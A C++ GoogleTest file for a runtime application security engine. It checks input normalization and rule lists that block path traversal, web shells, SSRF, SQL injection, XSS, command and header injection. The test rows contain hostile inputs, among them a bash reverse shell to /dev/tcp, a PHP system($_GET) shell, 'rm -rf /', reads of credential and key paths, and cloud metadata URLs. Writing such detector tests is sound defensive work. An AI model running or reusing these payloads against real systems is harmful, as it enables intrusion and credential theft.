// Security engine: normalization, the rule lists with their block messages,
// the RE2 translation of the Unicode-aware patterns against an independent
// oracle, the linear hpp_pollution matcher against a second reading of its
// rule, and first use from many threads.
#include <gtest/gtest.h>
#include <re2/re2.h>

#include <algorithm>
#include <cstdio>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <memory>
#include <random>
#include <string>
#include <thread>
#include <vector>

#include "host/security.hpp"
#include "../support/hpp_reference.hpp"

namespace vorlu::security {
namespace {

using namespace std::string_literals;

// -- normalize ------------------------------------------------------------------

struct NormalizeCase {
  // One row of the normalization table: the raw text and the exact string normalize must return;
  // both are std::string so the rows built with ""s keep their embedded NUL bytes.
  std::string input, expected;
};

// Each row runs normalize once and compares the whole result, so one row can pin percent decoding
// over repeated passes, %u escapes, HTML entities, white-space collapsing and case folding
// together. For example %252e%252e%252f loses one layer per pass: %25 becomes %, leaving
// %2e%2e%2f, which the next pass turns into ../.
TEST(SecurityNormalize, Table) {
  const std::string marker(kDepthMarker);
  // Rows nested one layer too deep expect the whole result to be the marker rather than a partly
  // decoded text, while one layer less decodes completely.
  const NormalizeCase cases[] = {
      {"plain text: a/b.c?d=1", "plain text: a/b.c?d=1"},
      {"%252e%252e%252f", "../"},
      {"%" + std::string(14, ' ') + "2e", "% 2e"},  // not an escape: only the space run changes
      {"%25252525252525" "2e", marker},             // eight layers: still changing in pass 8
      {"%252525252525" "2e", "."},                  // seven layers
      {"%+41", "\x04" "1"},
      {"%u0041%41", "aa"},
      {"%u+041", "a"},
      {"%uD800x", "%ud800x"},      // a surrogate is no character; %ud is no escape either
      {"%C3%A9", "\xC3\xA3\xC2\xA9"},  // two characters U+00C3 U+00A9, then lower case
      {"%zz%4", "%zz%4"},
      {"%%41", "%a"},
      {"%e9t\xC3\xA9", "\xC3\xA9t\xC3\xA9"},
      {"A\0B"s, "ab"},
      {"a \t\n b", "a b"},
      {"a \0 b"s, "a b"},
      {"  x\t", " x "},
      {"\xC2\xA0\xE3\x80\x80x\xE2\x80\xA8y\xC2\x85", " x y "},  // NBSP, ideographic space, LS, NEL
      {"a\xE2\x80\x8B" "b", "a\xE2\x80\x8B" "b"},                  // zero-width space is not white space
      {"\xEF\xBC\xB3\xEF\xBC\xA5\xEF\xBC\xAC\xEF\xBC\xA5\xEF\xBC\xA3\xEF\xBC\xB4", "select"},  // fullwidth SELECT
      {"\xEF\xBC\x9C", "<"},                                                                  // fullwidth <
      {"\xCE\x9F\xCE\x94\xCE\x9F\xCE\xA3", "\xCE\xBF\xCE\xB4\xCE\xBF\xCF\x82"},                // ΟΔΟΣ -> οδος, final sigma
      {"\xCE\xA3\xCE\x91", "\xCF\x83\xCE\xB1"},                                                // ΣΑ -> σα
      {"\xCE\xA3", "\xCF\x83"},                                                                // lone Σ -> σ
      {"\xCE\x91\xCE\xA3'", "\xCE\xB1\xCF\x82'"},                                              // ΑΣ' -> ας'
      {"\xCE\x91\xCE\xA3'\xCE\x92", "\xCE\xB1\xCF\x83'\xCE\xB2"},                              // ΑΣ'Β -> ασ'β
      {"\xCE\x91\xCE\xA3 \xCE\x92", "\xCE\xB1\xCF\x82 \xCE\xB2"},                              // ΑΣ Β -> ας β
      {"\xC4\xB0", "i\xCC\x87"},                                                               // İ -> i + U+0307
      {"\xC3\x84\xD0\x96", "\xC3\xA4\xD0\xB6"},                                                // ÄЖ -> äж
      {"&amp;lt;script&amp;gt;", "&lt;script&gt;"},
      {"&LT;b&GT;&QUOT;&#X27;&#X2F;&#X5C;", "<b>\"'/\\"},
      {"&#39;&apos;&#47;&#92;&#60;&#62;&#34;", "''/\\<>\""},
      {"&amp;#39;", "'"},  // &amp; is step 3, &#39; step 6: decoded in turn
      {"&amp;amp;", "&amp;"},
      {"&lt", "&lt"},
      {"%26lt%3Bscript%26gt%3B", "<script>"},
      {"\xFF%41", "\xFF" "a"},  // a stray byte passes through unchanged
  };
  // The input is streamed into the failure message so a failing row can be told apart from the
  // others.
  for (const auto& c : cases) EXPECT_EQ(normalize(c.input), c.expected) << "input: " << c.input;
}

// Plain ASCII is copied eight bytes at a time; a white-space run may start in
// one block and go on in the next, or come after a run the byte-wise path
// was in. Every placement of every run length up to three blocks.
TEST(SecurityNormalize, WhiteSpaceRunsAcrossEightByteBlocks) {
  // Offsets 0 to 17 put the start of the run at every position of the first two eight-byte blocks
  // and two positions into the third.
  for (size_t offset = 0; offset <= 17; ++offset) {
    // Lengths 1 to 25 let a run from the same start end in the same block or cross up to three
    // block boundaries; offset 7 with length 25 covers bytes 7 to 31 and crosses 8, 16 and 24.
    for (size_t length = 1; length <= 25; ++length) {
      // Opening the run with a tab checks that a run is recognised whichever white-space byte
      // starts it, not only a space.
      for (char lead : {' ', '\t'}) {
        std::string run(length, ' ');
        run[0] = lead;
        // The sixteen y bytes after the run fill two whole blocks, so plain text follows the
        // collapsed run on the eight-byte path.
        const std::string input = std::string(offset, 'x') + run + "yyyyyyyyyyyyyyyy";
        // Every run, whatever its length or first byte, must shrink to exactly one space with the
        // x and y bytes untouched. For example, offset 3 and length 10 give three x, one space,
        // then sixteen y.
        EXPECT_EQ(normalize(input), std::string(offset, 'x') + " " + "yyyyyyyyyyyyyyyy")
            << "offset " << offset << ", run of " << length << " starting with " << int(lead);
      }
    }
  }
}

// A text escaped too deeply normalizes to kDepthMarker, and every check entry point must then
// refuse it, either through a rule of its own list or through the encoding_depth_exceeded
// fallback.
TEST(SecurityNormalize, DepthMarkerIsRefusedByEveryCheck) {
  // The marker's length is pinned at 34 bytes, so any edit to the marker text fails here before
  // the checks below.
  ASSERT_EQ(kDepthMarker.size(), 34u);
  // This uses the same eight-layer escape as the table row above, here wrapped around a slash
  // instead of a dot.
  const std::string deep = "..%25252525252525" "2f";
  // normalize is called explicitly, so each check below receives the marker itself as its text.
  const std::string checked = normalize(deep);
  // ASSERT, not EXPECT: the refusals below only prove something if the input really reached the
  // marker.
  ASSERT_EQ(checked, std::string(kDepthMarker));
  // The path list has a rule that matches the marker, so the message names that rule and quotes
  // the marker rather than falling back.
  EXPECT_EQ(check_path(checked).error(),
            "RASP BLOCKED [PathTraversal]: '" + checked + "' matched rule 'path_traversal_dotdot'");
  // The URL list likewise has its own traversal rule that catches the marker, with the URL prefix
  // in its message.
  EXPECT_EQ(check_url(checked).error(),
            "RASP BLOCKED [PathTraversal]: URL '" + checked + "' matched rule 'url_traversal'");
  // The other lists have no rule for it: the text fails closed all the same.
  EXPECT_EQ(check_payload(checked).error(),
            "RASP BLOCKED [EncodingDepth]: payload matched rule 'encoding_depth_exceeded'");
  // Write content and headers fall back to encoding_depth_exceeded as well; only the noun naming
  // the kind of text changes.
  EXPECT_EQ(check_write_content(checked).error(),
            "RASP BLOCKED [EncodingDepth]: write content matched rule 'encoding_depth_exceeded'");
  EXPECT_EQ(check_headers(checked).error(),
            "RASP BLOCKED [EncodingDepth]: header matched rule 'encoding_depth_exceeded'");
  // As the calls see it: a shell hidden behind eight layers, from outside.
  const std::string shell = "<?php system($_GET['c']); ?>%25252525252525" "41";
  // With true the shell text is normalized first and hits the depth limit, so the whole text is
  // refused under the fallback before php_shell gets to report.
  EXPECT_EQ(check_write_and_payload(shell, true).error(),
            "RASP BLOCKED [EncodingDepth]: write content matched rule 'encoding_depth_exceeded'");
  EXPECT_EQ(check_payload(shell, true).error(),
            "RASP BLOCKED [EncodingDepth]: payload matched rule 'encoding_depth_exceeded'");
  // check_received gives the same fallback as check_payload with true, so it normalizes its input
  // on its own.
  EXPECT_EQ(check_received(shell).error(),
            "RASP BLOCKED [EncodingDepth]: payload matched rule 'encoding_depth_exceeded'");
  // Without normalization the escape is never decoded, the text stays short of the depth limit,
  // and the ordinary write rule sees the PHP opening tag.
  EXPECT_EQ(check_write_and_payload(shell, false).error(),  // as written, the shell itself is seen
            "RASP BLOCKED [ShellUpload]: write content matched rule 'php_shell'");
}

// -- the rule lists -------------------------------------------------------------

struct CheckCase {
  // Selects which public check function run() sends the text to.
  RuleList list;
  std::string text;
  std::string expected;  // empty: the text passes
};

// Dispatches a table row to the public check function for its list, so the rows go through the
// same entry points and produce the same messages that callers get.
Status run(RuleList list, std::string_view text) {
  switch (list) {
    case RuleList::Path: return check_path(text);
    case RuleList::Write: return check_write_content(text);
    case RuleList::Url: return check_url(text);
    case RuleList::Payload: return check_payload(text);
    case RuleList::Header: return check_headers(text);
  }
  return {};
}

// Builds the exact refusal text of the path list, which quotes the text the rules were run on.
// That text is the input for raw checks, but the normalized or repaired text otherwise.
std::string path_block(std::string_view cat, std::string_view text, std::string_view rule) {
  return "RASP BLOCKED [" + std::string(cat) + "]: '" + std::string(text) + "' matched rule '" + std::string(rule) + "'";
}
// Same shape as path_block, with the URL prefix before the quoted text that the URL list uses.
std::string url_block(std::string_view cat, std::string_view text, std::string_view rule) {
  return "RASP BLOCKED [" + std::string(cat) + "]: URL '" + std::string(text) + "' matched rule '" + std::string(rule) + "'";
}
// Payload, write-content and header refusals do not quote the text; what is the noun naming the
// kind of text checked, such as payload or header.
std::string block(std::string_view cat, std::string_view what, std::string_view rule) {
  return "RASP BLOCKED [" + std::string(cat) + "]: " + std::string(what) + " matched rule '" + std::string(rule) + "'";
}

// Each row is one text against one list: an empty expectation means the check must pass, otherwise
// the first matching rule's category and name must appear in the exact message. Many hits sit
// beside a near miss, e.g. certs/server.PEM is refused while certs/server.pem.bak passes, so a
// pattern that widens or narrows fails a row.
TEST(SecurityChecks, RuleHitsAndMisses) {
  using L = RuleList;
  // The row with a 201-byte value between the two a names shows that distance is out of reach for
  // hpp_pollution, so the later sqli_no_space rule reports instead.
  const CheckCase cases[] = {
      // paths
      {L::Path, "../x", path_block("PathTraversal", "../x", "path_traversal_dotdot")},
      {L::Path, "a/../etc/passwd", path_block("PathTraversal", "a/../etc/passwd", "path_traversal_dotdot")},
      {L::Path, "..\\x", path_block("PathTraversal", "..\\x", "path_traversal_dotdot")},
      {L::Path, "%2E%2E%2fx", path_block("PathTraversal", "%2E%2E%2fx", "path_traversal_encoded")},
      {L::Path, "\\\\server\\share", path_block("PathTraversal", "\\\\server\\share", "path_traversal_backslash")},
      {L::Path, "x%00.txt", path_block("NullByte", "x%00.txt", "null_byte")},
      {L::Path, "x\0.txt"s, path_block("NullByte", "x\0.txt"s, "null_byte")},
      {L::Path, "/ETC/passwd", path_block("SensitiveFile", "/ETC/passwd", "etc_shadow")},
      {L::Path, "/home/u/.ssh/id_ed25519", path_block("SensitiveFile", "/home/u/.ssh/id_ed25519", "ssh_keys")},
      {L::Path, "certs/server.PEM", path_block("SensitiveFile", "certs/server.PEM", "ssh_keys")},
      {L::Path, "certs/server.pem.bak", ""},
      {L::Path, "app/.env", path_block("SensitiveFile", "app/.env", "env_files")},
      {L::Path, "app/.env.\xD0\xB6", path_block("SensitiveFile", "app/.env.\xD0\xB6", "env_files")},  // \w is Unicode
      {L::Path, "app/x.env/y", ""},
      {L::Path, "repo/.git", path_block("SensitiveFile", "repo/.git", "git_directory")},
      {L::Path, "repo/.github/x", ""},
      {L::Path, "/proc/self/environ", path_block("SensitiveFile", "/proc/self/environ", "proc_self")},
      {L::Path, "C:\\Windows\\System32\\config\\SAM", path_block("SensitiveFile", "C:\\Windows\\System32\\config\\SAM", "windows_sam")},
      {L::Path, "/var/run/docker.sock", path_block("SensitiveFile", "/var/run/docker.sock", "docker_socket")},
      {L::Path, "/x/serviceaccount/token", path_block("SensitiveFile", "/x/serviceaccount/token", "kube_config")},
      {L::Path, "~/.aws/credentials", path_block("SensitiveFile", "~/.aws/credentials", "aws_credentials")},
      {L::Path, "logs/*.txt", path_block("DirectoryListing", "logs/*.txt", "glob_injection")},
      {L::Path, "data/report-2026.txt", ""},
      // write contents
      {L::Write, "<?php echo 1;", block("ShellUpload", "write content", "php_shell")},
      {L::Write, "x = subprocess.run(c)", block("ShellUpload", "write content", "python_shell")},
      {L::Write, "bash -i >& /dev/tcp/1.2.3.4/9 0>&1", block("ShellUpload", "write content", "bash_reverse")},
      {L::Write, "IEX (New-Object Net.WebClient)", block("ShellUpload", "write content", "powershell_exec")},
      {L::Write, "DROP\xE3\x80\x80TABLE users", block("SqlInjection", "write content", "sql_in_file")},  // Unicode \s
      {L::Write, "<img onerror =x>", block("CrossSiteScripting", "write content", "xss_in_file")},
      {L::Write, "shopping list: eggs, milk", ""},
      // URLs
      {L::Url, "http://127.0.0.1/", url_block("Ssrf", "http://127.0.0.1/", "ssrf_localhost")},
      {L::Url, "http://LOCALHOST:8080", url_block("Ssrf", "http://LOCALHOST:8080", "ssrf_localhost")},
      {L::Url, "http://[::1]/", url_block("Ssrf", "http://[::1]/", "ssrf_localhost")},
      {L::Url, "http://10.\xD9\xA1.\xD9\xA2.3/", url_block("Ssrf", "http://10.\xD9\xA1.\xD9\xA2.3/", "ssrf_private_a")},  // Arabic-Indic digits
      {L::Url, "http://172.20.1.1/", url_block("Ssrf", "http://172.20.1.1/", "ssrf_private_b")},
      {L::Url, "http://172.15.1.1/", ""},
      {L::Url, "http://192.168.0.1/", url_block("Ssrf", "http://192.168.0.1/", "ssrf_private_c")},
      {L::Url, "http://169.254.169.254/", url_block("Ssrf", "http://169.254.169.254/", "ssrf_link_local")},
      {L::Url, "http://metadata.google.internal/x", url_block("Ssrf", "http://metadata.google.internal/x", "ssrf_metadata")},
      {L::Url, "http://100.100.100.200/", url_block("Ssrf", "http://100.100.100.200/", "ssrf_metadata")},
      {L::Url, "FILE:///tmp/x", url_block("Ssrf", "FILE:///tmp/x", "ssrf_file_proto")},
      {L::Url, " file:///tmp/x", ""},
      {L::Url, "gopher://x", url_block("Ssrf", "gopher://x", "ssrf_gopher")},
      {L::Url, "http://3232235777", url_block("Ssrf", "http://3232235777", "ssrf_decimal_ip")},
      {L::Url, "http://3232235777x", ""},
      {L::Url, "http://0x7f000001/", url_block("Ssrf", "http://0x7f000001/", "ssrf_hex_ip")},
      {L::Url, "http://0177.0.0.1/", url_block("Ssrf", "http://0177.0.0.1/", "ssrf_octal_ip")},
      {L::Url, "https://user:pw@example.com/", url_block("CredentialLeak", "https://user:pw@example.com/", "url_creds")},
      {L::Url, "https://example.com/?api_key=abcdefgh", url_block("CredentialLeak", "https://example.com/?api_key=abcdefgh", "url_api_key")},
      {L::Url, "https://example.com/?api_key=abcdefg", ""},
      {L::Url, "https://example.com/?next=https://evil.example", url_block("OpenRedirect", "https://example.com/?next=https://evil.example", "open_redirect")},
      {L::Url, "https://example.com/a/../b", url_block("PathTraversal", "https://example.com/a/../b", "url_traversal")},
      {L::Url, "https://example.com/docs/index.html?page=2", ""},
      // payloads
      {L::Payload, "1' or '1'='1", block("SqlInjection", "payload", "sqli_or_true")},
      {L::Payload, "x or 1=2", block("SqlInjection", "payload", "sqli_or_true")},
      {L::Payload, "\xD0\xB6or 1=2", ""},                                                // ж is a word character: no \b
      {L::Payload, "\xC2\xBDor 1=2", block("SqlInjection", "payload", "sqli_or_true")},  // ½ is not
      {L::Payload, "\xC3\xA9or 1=2", ""},
      {L::Payload, "x or\xE2\x80\x83" "1=2", block("SqlInjection", "payload", "sqli_or_true")},  // em space
      {L::Payload, "a UNION ALL SELECT b", block("SqlInjection", "payload", "sqli_union")},
      {L::Payload, "reunion select", ""},
      {L::Payload, "union select\xE2\x85\xAB", ""},  // Ⅻ (letter number) is a word character
      {L::Payload, "union select\xC2\xB2", block("SqlInjection", "payload", "sqli_union")},
      {L::Payload, "x; DROP table", block("SqlInjection", "payload", "sqli_stacked")},
      {L::Payload, "1=1", block("SqlInjection", "payload", "sqli_tautology")},
      {L::Payload, "1=1\xE2\x93\x90", ""},  // ⓐ is alphabetic, hence a word character
      {L::Payload, "SLEEP(\xE0\xA5\xAB)", block("SqlInjection", "payload", "sqli_sleep")},  // Devanagari 5
      {L::Payload, "<SCRIPT>x", block("CrossSiteScripting", "payload", "xss_script_tag")},
      {L::Payload, "x onload=y", block("CrossSiteScripting", "payload", "xss_event_handler")},
      {L::Payload, "\xD0\xB6onload=y", ""},
      {L::Payload, "{{7*7}}", block("CrossSiteScripting", "payload", "xss_angular_expr")},
      {L::Payload, "<\xC2\xBDs c r i p t", block("CrossSiteScripting", "payload", "xss_polyglot")},
      {L::Payload, "| cat /etc/hosts", block("CommandInjection", "payload", "cmdi_pipe")},
      {L::Payload, "| category", ""},
      {L::Payload, "x; rm -rf /", block("CommandInjection", "payload", "cmdi_semicolon")},
      {L::Payload, "{a,b} bash", block("CommandInjection", "payload", "cmdi_brace")},
      {L::Payload, "{a,b}bash", block("CommandInjection", "payload", "cmdi_brace")},
      {L::Payload, "{a,b}xbash", ""},
      {L::Payload, "{a,b}\nbash", ""},
      {L::Payload, "{a,b}x\xC2\xBD" "bash\xC2\xBD", block("CommandInjection", "payload", "cmdi_brace")},
      {L::Payload, "${IFS}", block("CommandInjection", "payload", "cmdi_ifs")},
      {L::Payload, "(*)", block("LdapInjection", "payload", "ldap_wildcard")},
      {L::Payload, "<!ENTITY x SYSTEM", block("XxeInjection", "payload", "xxe_entity")},
      {L::Payload, "${7*7}", block("TemplateInjection", "payload", "ssti_mako")},
      {L::Payload, "{% if x %}", block("TemplateInjection", "payload", "ssti_twig")},
      {L::Payload, "{% iffy %}", ""},
      {L::Payload, "#set($a=1)", block("TemplateInjection", "payload", "ssti_velocity")},
      {L::Payload, "Transfer-Encoding: chunked, Content-Length: 3",
       block("ProtocolSmuggling", "payload", "http_smuggle")},
      {L::Payload, "Transfer-Encoding: chunked\r\nContent-Length: 3", ""},  // . stops at a line feed
      // parameter pollution: the same name twice, not merely two parameters
      {L::Payload, "a=1&b=2", ""},
      {L::Payload, "https://example.com/search?q=vorlu&page=2&sort=asc", ""},
      {L::Payload, "a=1&a=2", block("SqlInjection", "payload", "hpp_pollution")},
      {L::Payload, "?id=1&ID=2", block("SqlInjection", "payload", "hpp_pollution")},
      {L::Payload, "?id=1&uid=2", ""},
      {L::Payload, "?uid=1&id=2", ""},  // a name is whole: uid is not id
      // the hand-matched rule keeps its place in the list order
      {L::Payload, "a=1&a=select(1)", block("SqlInjection", "payload", "hpp_pollution")},
      {L::Payload, "a=1&b=select(1)", block("SqlInjection", "payload", "sqli_no_space")},
      {L::Payload, "a=1&a={{x}}", block("CrossSiteScripting", "payload", "xss_angular_expr")},
      {L::Payload, "a=" + std::string(201, 'x') + "&a=select(1)", block("SqlInjection", "payload", "sqli_no_space")},
      {L::Payload, "select(1)", block("SqlInjection", "payload", "sqli_no_space")},
      {L::Payload, "procedure analyse(", block("SqlInjection", "payload", "sqli_procedure")},
      {L::Payload, "The quick brown fox jumps over the lazy dog. Or does it?", ""},
      // headers
      {L::Header, "X: a%0d%0ab", block("HeaderInjection", "header", "header_crlf")},
      {L::Header, "Location: /x", block("HeaderInjection", "header", "header_injection")},
      {L::Header, "Referer: javascript:x", block("CrossSiteScripting", "header", "header_xss")},
      {L::Header, "\x1b[31mred", block("LogInjection", "header", "log_ansi_escape")},
      {L::Header, "Host: 127.0.0.1", block("Ssrf", "header", "host_header")},
      {L::Header, "X-Forwarded-For: 10.1.2.3", block("Ssrf", "header", "xff_spoof")},
      {L::Header, "Accept: text/html", ""},
  };
  for (const auto& c : cases) {
    Status s = run(c.list, c.text);
    if (c.expected.empty()) {
      // error() is only read when s is false, so a wrongful block prints its refusal while a
      // correct pass prints nothing extra.
      EXPECT_TRUE(s) << "text: " << c.text << " blocked: " << (s ? "" : s.error());
    } else {
      // Comparing against the word passed turns an unexpected pass into a readable mismatch
      // instead of reading error() from a passing Status.
      EXPECT_EQ(s ? "passed" : s.error(), c.expected) << "text: " << c.text;
    }
  }
}

// Texts that two rules of one list match, mostly neighbours: the one written
// first in the list is reported. The expected names are written out here, so
// a reordered table fails this test.
TEST(SecurityChecks, FirstRuleWinsWhereTwoMatch) {
  using L = RuleList;
  // A text, the rule that must be reported for it, and another rule of the same list that also
  // matches it.
  struct Case {
    L list;
    std::string text;
    std::string_view first, also;
  };
  const Case cases[] = {
      {L::Path, "../%2e%2e/x", "path_traversal_dotdot", "path_traversal_encoded"},
      {L::Path, "%2e%2e/\\\\x", "path_traversal_encoded", "path_traversal_backslash"},
      {L::Path, "\\\\x%00", "path_traversal_backslash", "null_byte"},
      {L::Path, "%00/etc/passwd", "null_byte", "etc_shadow"},
      {L::Path, "/etc/passwd/etc/ssh/", "etc_shadow", "etc_ssh"},
      {L::Path, "/etc/ssh/host.pem", "etc_ssh", "ssh_keys"},
      {L::Path, "/x/.ssh/id_rsa/.env", "ssh_keys", "env_files"},
      {L::Path, "/.git/.env", "env_files", "git_directory"},
      {L::Path, "/proc/self/.git/x", "git_directory", "proc_self"},
      {L::Path, "/proc/self/\\system32\\config\\sam", "proc_self", "windows_sam"},
      {L::Path, "\\repair\\sam/var/run/docker.sock", "windows_sam", "docker_socket"},
      {L::Path, "/var/run/docker.sock/.kube/config", "docker_socket", "kube_config"},
      {L::Path, ".kube/config/.aws/config", "kube_config", "aws_credentials"},
      {L::Path, ".aws/credentials*", "aws_credentials", "glob_injection"},
      {L::Write, "<?php import os;", "php_shell", "python_shell"},
      {L::Write, "__import__ use socket", "python_shell", "perl_shell"},
      {L::Write, "use socket processbuilder", "perl_shell", "jsp_shell"},
      {L::Write, "processbuilder /dev/tcp/", "jsp_shell", "bash_reverse"},
      {L::Write, "/dev/tcp/ invoke-expression", "bash_reverse", "powershell_exec"},
      {L::Write, "invoke-expression drop table", "powershell_exec", "sql_in_file"},
      {L::Write, "drop table <script>", "sql_in_file", "xss_in_file"},
      {L::Url, "http://localhost/10.0.0.1", "ssrf_localhost", "ssrf_private_a"},
      {L::Url, "http://10.0.0.1/172.16.0.1", "ssrf_private_a", "ssrf_private_b"},
      {L::Url, "http://172.16.0.1/192.168.0.1", "ssrf_private_b", "ssrf_private_c"},
      {L::Url, "http://192.168.0.1/169.254.0.1", "ssrf_private_c", "ssrf_link_local"},
      {L::Url, "http://169.254.169.254/", "ssrf_link_local", "ssrf_metadata"},
      {L::Url, "file://metadata.google.internal/", "ssrf_metadata", "ssrf_file_proto"},
      {L::Url, "http://user:secret@h/?token=abcdefghij", "url_creds", "url_api_key"},
      {L::Url, "http://h/?token=abcdefghij&next=http://x", "url_api_key", "open_redirect"},
      {L::Url, "http://h/?next=http://x/../", "open_redirect", "url_traversal"},
      {L::Payload, "{{7*7}}", "xss_angular_expr", "ssti_jinja"},
      {L::Payload, "1 or 1=1 and 2=2", "sqli_or_true", "sqli_and_true"},
      {L::Payload, "<script>x</script", "xss_script_tag", "xss_script_close"},
      {L::Payload, "; cat x; rm y", "cmdi_pipe", "cmdi_semicolon"},
      {L::Header, "%0d%0aset-cookie: x", "header_crlf", "header_injection"},
      {L::Header, "location: javascript:x", "header_injection", "header_xss"},
      {L::Header, "host: localhost\x1b[31m", "log_ansi_escape", "host_header"},
  };
  for (const Case& c : cases) {
    // rules() gives the list in the order first_match reports on, so the returned index points
    // straight into it.
    auto rules = SecurityEngine::rules(c.list);
    // first_match answers with an index into the list, or nothing when no rule matches; every row
    // here expects a match.
    auto index = ENGINE->first_match(c.list, c.text);
    ASSERT_TRUE(index.has_value()) << c.text;
    EXPECT_EQ(rules[*index].name, c.first) << c.text;
    // The other rule matches the text too, so the order is what decides.
    auto also = std::find_if(rules.begin(), rules.end(), [&](const Rule& r) { return r.name == c.also; });
    // A name missing from the list stops the row here rather than dereferencing end().
    ASSERT_NE(also, rules.end()) << c.also;
    EXPECT_TRUE(RE2::PartialMatch(c.text, *compile_rule(*also))) << c.also << " on " << c.text;
  }
}

// Stray or truncated UTF-8 must not let an attack slip past; the path message shows the stray byte
// replaced by EF BF BD, the UTF-8 form of U+FFFD, in the quoted text.
TEST(SecurityChecks, InvalidUtf8DoesNotHideAttacks) {
  // A stray byte reads as U+FFFD: a non-word character that '.' matches.
  // Each check must fail; the texts are compared as "passed" otherwise.
  auto outcome = [](const auto& r) { return r ? std::string("passed") : r.error(); };
  EXPECT_EQ(outcome(check_payload("x\xFFor 1=2")), block("SqlInjection", "payload", "sqli_or_true"));
  EXPECT_EQ(outcome(check_payload("{{\xC3}}")), block("CrossSiteScripting", "payload", "xss_angular_expr"));
  // The truncated sequence inside the first value is repaired before matching, so hpp_pollution
  // still sees both names, unlike the raw matcher in InvalidBytesEndTheWindowAndEndNames.
  EXPECT_EQ(outcome(check_payload("a=\xE2\x82&a=")), block("SqlInjection", "payload", "hpp_pollution"));
  EXPECT_EQ(outcome(check_path("..\xFF/../x")), path_block("PathTraversal", "..\xEF\xBF\xBD/../x", "path_traversal_dotdot"));
  // A correct two-byte character beside a stray byte in ordinary prose passes, so repairing a byte
  // adds no refusal of its own.
  EXPECT_TRUE(check_payload("caf\xC3\xA9 \xFF au lait"));
}

TEST(SecurityChecks, TaintedFormsNormalizeFirst) {
  // ..%2fdata passes raw but is blocked once normalized.
  EXPECT_TRUE(check_path("..%2fdata", false));
  EXPECT_EQ(check_path("..%2fdata", true).error(), path_block("PathTraversal", "../data", "path_traversal_dotdot"));
  EXPECT_EQ(check_payload("%3Cscript%3E", true).error(), block("CrossSiteScripting", "payload", "xss_script_tag"));
  EXPECT_TRUE(check_payload("%3Cscript%3E", false));
  // check_incoming refuses what check_payload with true refuses, so it decodes its input first as
  // well.
  EXPECT_EQ(check_incoming("%3Cscript%3E").error(), block("CrossSiteScripting", "payload", "xss_script_tag"));
  // write-content rules come before payload rules
  EXPECT_EQ(check_write_and_payload("<script>x", false).error(),
            block("CrossSiteScripting", "write content", "xss_in_file"));
  // {{x}} matches no write rule, so the payload list gets its turn and reports.
  EXPECT_EQ(check_write_and_payload("{{x}}", false).error(), block("CrossSiteScripting", "payload", "xss_angular_expr"));
  // received data: payload rules, then header rules
  EXPECT_EQ(check_received("X-Forwarded-For: 127.0.0.1").error(), block("Ssrf", "header", "xff_spoof"));
  // A plain request line passes both lists.
  EXPECT_TRUE(check_received("GET / HTTP/1.1"));
}

// The counts pin each list's length, so adding or dropping a rule has to be matched here; the
// payload count includes the hand-matched hpp_pollution.
TEST(SecurityChecks, CategoryNamesAndListSizes) {
  EXPECT_EQ(category_name(Category::SqlInjection), "SqlInjection");
  EXPECT_EQ(category_name(Category::Ssrf), "Ssrf");
  EXPECT_EQ(category_name(Category::OpenRedirect), "OpenRedirect");
  EXPECT_EQ(SecurityEngine::rules(RuleList::Path).size(), 15u);
  EXPECT_EQ(SecurityEngine::rules(RuleList::Write).size(), 8u);
  EXPECT_EQ(SecurityEngine::rules(RuleList::Url).size(), 16u);
  EXPECT_EQ(SecurityEngine::rules(RuleList::Payload).size(), 62u);
  EXPECT_EQ(SecurityEngine::rules(RuleList::Header).size(), 7u);
}

// Sixteen threads check payloads at once; the results vector is sized before any thread starts and
// each thread writes only its own slot i.
TEST(SecurityChecks, FirstUseFromManyThreads) {
  std::vector<std::thread> threads;
  std::vector<std::string> results(16);
  for (size_t i = 0; i < results.size(); ++i) {
    threads.emplace_back([&results, i] {
      // Odd threads check an event-handler text and even ones a repeated parameter, so regex rules
      // and the hand-written hpp_pollution matcher run concurrently.
      Status s = check_payload(i % 2 ? "x onload=y" : "a=1&a=2");
      results[i] = s ? "passed" : s.error();
    });
  }
  // Joining every thread before reading results orders all their writes before the comparisons.
  for (auto& t : threads) t.join();
  for (size_t i = 0; i < results.size(); ++i) {
    EXPECT_EQ(results[i], block(i % 2 ? "CrossSiteScripting" : "SqlInjection", "payload",
                                i % 2 ? "xss_event_handler" : "hpp_pollution"));
  }
}

// compile_rule exits with code 1 and a message on a pattern it cannot use, so these run as death
// tests, each in a child process.
TEST(SecurityChecksDeathTest, BadPatternIsFatal) {
  // An unclosed group; the expected message is itself a regex, hence its escaped parentheses and
  // question mark.
  const Rule broken{"broken_rule", Category::SqlInjection, "(?i)(unclosed"};
  EXPECT_EXIT(compile_rule(broken), ::testing::ExitedWithCode(1),
              "RASP: bad regex in rule 'broken_rule': missing \\): \\(\\?i\\)\\(unclosed");
  // A \b whose neighbours the translation cannot tell apart is refused, never
  // translated into something that matches other texts.
  const Rule odd{"odd_boundary", Category::SqlInjection, R"re(x*\b\.)re"};
  // A translation refusal names the rule and exits the same way a syntax error does.
  EXPECT_EXIT(compile_rule(odd), ::testing::ExitedWithCode(1), "RASP: bad regex in rule 'odd_boundary': cannot translate");
}

// -- hpp_pollution: the hand-written matcher against a second reading ---------

TEST(SecurityHpp, HandMatcherAgreesWithReference) {
  // HppReference is the second reading of the hpp_pollution rule; every text below is judged by
  // both, and the two verdicts must agree.
  test_support::HppReference reference;
  // Names and spellings that case folding makes equal or keeps apart: Kelvin
  // sign and k, long s and S, final and medial sigma, Cherokee small and
  // capital letters, dotted capital I (only fully folded to i).
  const std::pair<std::string, std::string> names[] = {
      {"a", "a"},  {"a", "A"},  {"id", "uid"}, {"uid", "id"}, {"a_1", "A_1"},
      {"k", "\xE2\x84\xAA"},                     // k, KELVIN SIGN
      {"\xC5\xBF", "S"},                         // LONG S, S
      {"\xCF\x82", "\xCE\xA3"},                  // final sigma, capital sigma
      {"\xEA\xAD\xB0", "\xE1\x8E\xA0"},          // Cherokee small and capital A
      {"\xC4\xB0", "i"},                         // capital I with dot above, i
      {"\xD0\xB6", "\xD0\x96"}, {"\xC3\x9F", "\xE1\xBA\x9E"},  // ж Ж, ß ẞ
  };
  // Fillers between the two names: one-byte through four-byte UTF-8 characters, plus =, &,
  // carriage return and space.
  const std::string fills[] = {"x", "\xC3\xA9", "\xE4\xB8\xAD", "=", "&", "\r", " ", "\xF0\x9F\x98\x80"};
  int hits = 0, total = 0;
  // Gap counts fillers, not bytes, so a gap of 199 with the three-byte filler is 597 bytes. With
  // one-byte fillers, 199 to 202 sit around the 201-byte value that RuleHitsAndMisses shows to be
  // out of reach, and 0 to 2 cover names close together.
